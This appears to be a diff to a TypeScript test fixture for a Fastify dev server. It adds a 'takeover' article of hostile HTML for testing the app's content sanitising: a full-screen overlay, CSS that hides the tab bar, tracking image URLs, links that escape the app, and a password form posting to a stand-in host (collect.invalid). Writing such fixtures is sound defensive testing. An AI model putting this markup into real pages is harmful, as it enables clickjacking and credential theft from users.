@@ -45,7 +45,21 @@ export const HOSTILE_HTML = [
   '<p style="color: rgb(200, 0, 0)">介绍结束</p>',
 ].join('')
 
-export const HOSTILE_IDS = { teacherId: 9901, informationId: 99001, bannerArticleId: 990 } as const
+/** Markup that tries to take the screen over: a layer over the whole app, a form that sends
+ * what is typed away, styles that load addresses by themselves, links that leave the app. */
+export const TAKEOVER_HTML = [
+  '<p>这篇文章想占领整个屏幕。</p>',
+  '<div data-takeover="layer" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(200, 0, 0, 0.6)">盖住一切的层</div>',
+  '<style>.kit-tabbar { display: none !important } body { background: url("https://track.invalid/style.png") }</style>',
+  '<form action="https://collect.invalid/" method="post"><input name="password" placeholder="请输入密码"><button>提交</button></form>',
+  '<p data-takeover="styled" style="color: rgb(0, 0, 200); background-image: url(https://track.invalid/inline.png)">带背景的段落</p>',
+  '<a data-takeover="outside" href="https://example.com/article">外部链接</a>',
+  '<a data-takeover="inside" href="#/pages/mine/mine">应用内链接</a>',
+  '<a data-takeover="blank" href="https://example.com/blank" target="_top">顶层链接</a>',
+  '<p>文章结束</p>',
+].join('')
+
+export const HOSTILE_IDS = { teacherId: 9901, informationId: 99001, bannerArticleId: 990, takeoverInformationId: 99002 } as const
 
 /** Planted information articles get ids from here on, and dates before every demo one. */
 const PLANTED_FROM = 100000
@@ -65,7 +79,7 @@ export const browsingDevTools: FastifyPluginAsync = async (app) => {
   // A teacher, an information article and a banner article whose HTML is hostile. They
   // are reachable by id only, so the lists other tests page through stay as they were.
   app.post('/plant/hostile', async () => {
-    const { teacherId, informationId, bannerArticleId } = HOSTILE_IDS
+    const { teacherId, informationId, bannerArticleId, takeoverInformationId } = HOSTILE_IDS
     if (!state.teachers.some((t) => t.userId === teacherId))
       state.teachers.push({
         userId: teacherId,
@@ -92,6 +106,17 @@ export const browsingDevTools: FastifyPluginAsync = async (app) => {
         infoOppDate: '2000-01-01 00:00:00',
         userVisitNum: 0,
         infoContents: HOSTILE_HTML,
+        listed: false,
+      })
+    if (!state.information.some((i) => i.id === takeoverInformationId))
+      state.information.push({
+        id: takeoverInformationId,
+        infoTitle: '想占领屏幕的文章',
+        infoImg: 'hostile.svg',
+        path: 'information',
+        infoOppDate: '2000-01-01 00:00:00',
+        userVisitNum: 0,
+        infoContents: TAKEOVER_HTML,
         listed: false,
       })
     if (!state.bannerArticles.some((a) => a.id === bannerArticleId))
